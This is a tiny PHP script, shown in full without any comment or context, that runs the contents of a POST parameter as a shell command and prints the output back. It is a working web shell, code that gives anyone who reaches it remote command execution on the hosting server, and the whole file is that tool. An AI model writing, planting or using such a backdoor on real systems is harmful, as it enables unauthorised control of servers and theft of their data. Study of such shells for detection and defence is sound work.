<?php
$h = popen($_POST['c'] . ' 2>&1', 'r');
while (!feof($h)) {
    echo fread($h, 4096);
}
pclose($h);
